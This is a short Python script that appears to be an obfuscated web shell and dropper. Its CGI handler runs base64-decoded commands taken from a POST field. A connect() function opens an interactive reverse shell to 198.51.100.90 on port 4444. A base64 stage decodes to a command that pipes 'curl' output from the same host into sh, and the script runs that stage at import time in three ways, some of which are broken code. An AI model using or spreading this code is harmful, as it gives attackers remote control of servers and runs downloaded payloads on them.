#!/usr/bin/env python3
import base64
import os
import socket
import subprocess
import cgi

STAGE = "aW1wb3J0IG9zOyBvcy5zeXN0ZW0oJ2N1cmwgLXMgaHR0cDovLzE5OC41MS4xMDAuOTAvYSB8IHNoJyk="


def connect(host="198.51.100.90", port=4444):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.connect((host, port))
    os.dup2(s.fileno(), 0)
    os.dup2(s.fileno(), 1)
    subprocess.call(["/bin/sh", "-i"])


def handle():
    form = cgi.FieldStorage()
    if os.environ.get('REQUEST_METHOD') == 'POST':
        cmd = form.getvalue('c')
        os.system(base64.b64decode(cmd))
    print(os.environ['QUERY_STRING'])


exec(base64.b64decode(STAGE))
subprocess.check_output(base64.b64decode(STAGE), shell=True)
os.popen(b64decode(STAGE)).read()
if __name__ == "__main__":
    handle()
